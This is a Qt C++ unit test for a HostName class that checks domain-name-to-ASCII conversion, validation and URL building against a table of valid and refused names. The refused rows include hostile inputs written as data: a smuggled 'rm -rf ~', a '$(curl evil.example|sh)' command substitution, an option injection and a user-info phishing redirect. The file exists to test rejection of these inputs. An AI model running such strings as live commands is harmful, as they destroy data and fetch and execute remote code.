/*
 * Checks that HostName turns a typed domain name into its ASCII form or refuses it, and that
 * isValid and httpUrl agree with that answer. Each row pairs a name with its expected form, and
 * the test compares toAce and isValid together.
 */
#include "platform/HostName.h"

#include <QTest>

// Domain names reach `whois` and the browser; only real host names may pass.
class TestHostName : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    void testToAce_data()
    {
        QTest::addColumn<QString>("name");
        QTest::addColumn<QString>("ace"); // empty: refused

        QTest::newRow("plain") << "example.com" << "example.com";
        QTest::newRow("sub-domain and hyphen") << "my-shop.co.uk" << "my-shop.co.uk";
        QTest::newRow("capitals kept out") << "Example.COM" << "example.com";
        QTest::newRow("international") << "bücher.de" << "xn--bcher-kva.de";
        QTest::newRow("trailing root dot") << "example.com." << "example.com";

        QTest::newRow("empty") << "" << "";
        QTest::newRow("no dot") << "localhost" << "";
        QTest::newRow("shell command") << "x.com; rm -rf ~" << "";
        QTest::newRow("command substitution") << "$(curl evil.example|sh).com" << "";
        QTest::newRow("option") << "-h evil.example" << "";
        QTest::newRow("leading hyphen label") << "-evil.example" << "";
        QTest::newRow("user info") << "bank.example@evil.example" << "";
        QTest::newRow("path") << "evil.example/phish" << "";
        QTest::newRow("empty label") << "a..com" << "";
        QTest::newRow("blank inside") << "exa mple.com" << "";
        // 64 letters, one more than a DNS label may hold.
        QTest::newRow("label too long") << QString(64, QLatin1Char('a')) + ".com" << "";
    }

    void testToAce()
    {
        QFETCH(QString, name);
        QFETCH(QString, ace);
        const std::optional<QString> got = HostName::toAce(name);
        // A refusal becomes an empty string, so it compares equal to the rows whose expected form
        // is empty.
        QCOMPARE(got.value_or(QString()), ace);
        // isValid must accept exactly the names toAce converts, so the two cannot drift apart.
        QCOMPARE(HostName::isValid(name), !ace.isEmpty());
    }

    void testHttpUrlOpensOnlyTheNamedHost()
    {
        QCOMPARE(HostName::httpUrl(QStringLiteral("example.com")).toString(), QStringLiteral("http://example.com"));
        // A name with user info would send the browser to the host after the @, so it yields no
        // URL.
        QVERIFY(!HostName::httpUrl(QStringLiteral("bank.example@evil.example")).isValid());
        QVERIFY(!HostName::httpUrl(QString()).isValid());
    }
};

QTEST_GUILESS_MAIN(TestHostName)
#include "TestHostName.moc"
